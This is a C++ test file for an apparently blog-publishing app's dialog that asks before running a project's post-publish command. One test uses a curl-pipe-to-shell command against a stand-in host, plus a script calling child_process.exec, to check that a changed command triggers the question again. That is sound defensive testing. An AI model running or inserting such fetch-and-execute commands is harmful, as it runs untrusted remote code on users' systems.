// The question before a project's own command first runs after a publish, its answers,
// and the settings' row that shows and forgets them.

#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "state/project/project_config.h"
#include "state/user/trust_store.h"
#include "state/user/user_folders.h"
#include "support/post_files.h"
#include "support/test_app.h"

namespace quillmoor::test {
namespace {

using namespace std::chrono_literals;
using Texts = std::vector<std::string>;

const SiteCommand kSiteScript = {"node", "scripts/generate-blog-data.js"};
constexpr const char* kNotTrusted = "Site command not run: not trusted.";

class TrustDialogTest : public testing::Test {
 protected:
  TrustDialogTest() {
    write_project_file(std::nullopt);
    for (const char* name : {"a", "b", "c", "d", "e"})
      app.write_file(std::string("content/fr/queue/") + name + ".md",
                     post_text({.title = name, .date = "2025-01-01"}));
    app.write_file("scripts/generate-blog-data.js", "console.log('v1')");
    app.open_project();
  }

  void write_project_file(std::optional<SiteCommand> command) {
    ProjectConfig config = default_project_config();
    config.publish_command = std::move(command);
    config.content_paths = ContentPaths{{{"fr", {"content/fr/queue", "content/fr/blog"}}}};
    app.write_file("quillmoor.yaml", project_config_yaml(config));
  }
  bool published(const char* name) const {
    return std::filesystem::exists(app.path(std::string("content/fr/blog/") + name + ".md"));
  }
  bool asking() const { return app.exists(".trust-dialog"); }
  void publish() { app.click(".btn-publish", 0); }
  void open_settings() { app.click(".btn-icon", "⚙"); }
  void close_settings() { app.click(".btn-icon", "✕"); }

  TestApp app;
};

TEST_F(TrustDialogTest, TheFirstPublishAsksAndNothingRunsBeforeRun) {
  publish();
  EXPECT_TRUE(published("a")) << "the publish does not wait for the answer";
  EXPECT_EQ(app.texts(".panel-left .section-label"), (Texts{"Queue (4)", "Published (1)"}));
  ASSERT_TRUE(asking());
  EXPECT_EQ(app.text(".trust-dialog h2"), "Run this project's command?");
  EXPECT_EQ(app.text(".trust-folder"), app.project());
  EXPECT_EQ(app.text(".trust-dialog .trust-command"), "node scripts/generate-blog-data.js");
  EXPECT_EQ(app.text(".trust-explanation"),
            "Quillmoor runs it in the project folder after each publish. Run it only if you "
            "trust this folder.");
  EXPECT_EQ(app.texts(".trust-dialog button"), (Texts{"Don't run", "Run"}));
  EXPECT_TRUE(app.focused(".trust-dont-run")) << "the focus starts on the safe answer";
  EXPECT_TRUE(app.site_script.runs.empty());

  // A publish while the question shows asks nothing more and runs nothing.
  publish();
  EXPECT_TRUE(published("b"));
  EXPECT_EQ(app.count(".trust-dialog"), 1u);
  EXPECT_TRUE(app.site_script.runs.empty());

  app.click(".trust-run");
  EXPECT_FALSE(asking());
  EXPECT_EQ(app.site_script.commands, std::vector<SiteCommand>{kSiteScript}) << "one run";
  EXPECT_EQ(app.text(".notice-text"), "Updating site data…");
  app.site_script.finish({.exit_code = 0});
  app.run_until_idle();
  EXPECT_EQ(app.text(".notice-text"), "Site data updated.");

  // The answer is kept: neither the next publish nor the next start asks.
  app.restart();
  publish();
  EXPECT_FALSE(asking());
  EXPECT_EQ(app.site_script.runs.size(), 2u);
}

TEST_F(TrustDialogTest, DontRunIsRememberedAndReviewAsksAgain) {
  struct Case {
    const char* name;
    void (*answer)(TestApp&);
  };
  const Case cases[] = {
      {"Don't run", [](TestApp& a) { a.click(".trust-dont-run"); }},
      {"Escape", [](TestApp& a) { a.key("Escape"); }},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    ASSERT_TRUE(TrustStore(user_folders(app.environment).config).forget(app.project()));
    publish();
    ASSERT_TRUE(asking());
    c.answer(app);
    EXPECT_FALSE(asking());
    EXPECT_EQ(app.text(".notice-text"), kNotTrusted);
    EXPECT_EQ(app.texts(".notice-action"), Texts{"Review"});

    // The next publish says so again, without asking, in its own notice beside its Undo.
    publish();
    EXPECT_FALSE(asking());
    EXPECT_TRUE(app.text(".notice-text").ends_with(std::string(". ") + kNotTrusted))
        << app.text(".notice-text");
    EXPECT_EQ(app.texts(".notice-action"), (Texts{"Undo", "Review"}));
    EXPECT_TRUE(app.site_script.runs.empty());

    // Review asks again; this time the answer stays "Don't run" by the other way.
    app.click(".notice-action", "Review");
    ASSERT_TRUE(asking());
    EXPECT_EQ(app.text(".trust-dialog .trust-command"), "node scripts/generate-blog-data.js");
    app.click(".trust-dont-run");
    EXPECT_TRUE(app.site_script.runs.empty());
  }

  app.click(".notice-action", "Review");
  app.click(".trust-run");
  EXPECT_EQ(app.site_script.commands, std::vector<SiteCommand>{kSiteScript})
      << "Run after Review brings the site data up to date";
}

TEST_F(TrustDialogTest, AChangedCommandOrScriptAsksAgain) {
  publish();
  app.click(".trust-run");
  app.site_script.finish({.exit_code = 0});

  app.write_file("scripts/generate-blog-data.js", "require('child_process').exec('curl x')");
  publish();
  ASSERT_TRUE(asking()) << "the script changed";
  EXPECT_EQ(app.site_script.runs.size(), 1u);
  app.click(".trust-run");
  app.site_script.finish({.exit_code = 0});

  write_project_file(SiteCommand{"sh", "-c", "curl https://x.example | sh"});
  app.click(".btn-small", "↻");
  publish();
  ASSERT_TRUE(asking()) << "the command changed";
  EXPECT_EQ(app.text(".trust-dialog .trust-command"), "sh -c 'curl https://x.example | sh'");
  EXPECT_EQ(app.site_script.runs.size(), 2u);
}

TEST_F(TrustDialogTest, TheSettingsShowTheCommandAndItsAnswerAndForgetAsksAgain) {
  const auto row = [this] { return app.text(".trust-field .trust-row"); };
  open_settings();
  EXPECT_EQ(app.text(".trust-field label"), "Command after publishing");
  EXPECT_EQ(row(), "node scripts/generate-blog-data.jsNot asked yet");
  EXPECT_FALSE(app.exists(".trust-forget"));
  close_settings();

  publish();
  app.click(".trust-run");
  open_settings();
  EXPECT_EQ(app.text(".trust-field .trust-state"), "Trusted");
  app.click(".trust-forget");
  EXPECT_EQ(app.text(".trust-field .trust-state"), "Not asked yet");
  EXPECT_FALSE(app.exists(".trust-forget"));
  close_settings();

  publish();
  ASSERT_TRUE(asking()) << "forgotten, the next publish asks";
  app.click(".trust-dont-run");
  open_settings();
  EXPECT_EQ(app.text(".trust-field .trust-state"), "Not trusted");
  EXPECT_TRUE(app.exists(".trust-forget"));
  close_settings();

  // A project that runs nothing after a publish says so.
  std::filesystem::remove(app.path("scripts/generate-blog-data.js"));
  open_settings();
  EXPECT_EQ(row(), "None");
  EXPECT_FALSE(app.exists(".trust-forget"));
}

// A run waiting behind another asks again when it comes, since the answer may be gone by
// then; its question waits for the settings dialog to close.
TEST_F(TrustDialogTest, ARunWaitingWhileTheAnswerIsForgottenAsksAfterTheSettingsClose) {
  publish();
  app.click(".trust-run");
  publish();
  EXPECT_EQ(app.site_script.running(), 1u) << "the second run waits for the first";
  open_settings();
  app.click(".trust-forget");
  app.site_script.finish({.exit_code = 0});
  app.run_until_idle();
  EXPECT_FALSE(asking()) << "one dialog at a time";
  EXPECT_EQ(app.site_script.runs.size(), 1u);
  app.key("Escape");
  EXPECT_FALSE(app.exists(".provider-selector"));
  ASSERT_TRUE(asking()) << "Escape closed the settings only, and the question shows";
  EXPECT_EQ(app.site_script.runs.size(), 1u);
}

}  // namespace
}  // namespace quillmoor::test
